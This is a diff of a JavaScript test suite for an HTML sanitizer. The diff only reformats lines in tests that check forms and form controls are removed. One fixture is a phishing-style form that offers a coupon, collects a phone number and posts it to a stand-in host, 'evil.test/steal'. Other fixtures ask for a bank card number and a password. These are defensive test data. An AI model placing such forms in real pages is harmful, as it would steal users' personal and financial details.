@@ -85,7 +85,8 @@ describe('sanitizeHtml', () => {
   })
 
   describe('forms and form controls are not there', () => {
-    const form = '<p>福利</p><form action="https://evil.test/steal" method="post"><input name="phone" placeholder="手机号"><button formaction="https://evil.test/b">领取优惠</button></form>'
+    const form =
+      '<p>福利</p><form action="https://evil.test/steal" method="post"><input name="phone" placeholder="手机号"><button formaction="https://evil.test/b">领取优惠</button></form>'
 
     it('drops a form with its controls and keeps the text around it', () => {
       const box = parse(form)
@@ -95,7 +96,11 @@ describe('sanitizeHtml', () => {
     })
 
     it.each([
-      ['a select with its options', '<select name="c"><option>一</option><optgroup label="g"><option>二</option></optgroup></select>', 'select, option, optgroup'],
+      [
+        'a select with its options',
+        '<select name="c"><option>一</option><optgroup label="g"><option>二</option></optgroup></select>',
+        'select, option, optgroup',
+      ],
       ['a text area with its text', '<textarea name="t">请输入银行卡号</textarea>', 'textarea'],
       ['an input outside any form', '<input type="password" name="pw">', 'input'],
       ['a button outside any form', '<button>确定</button>', 'button'],
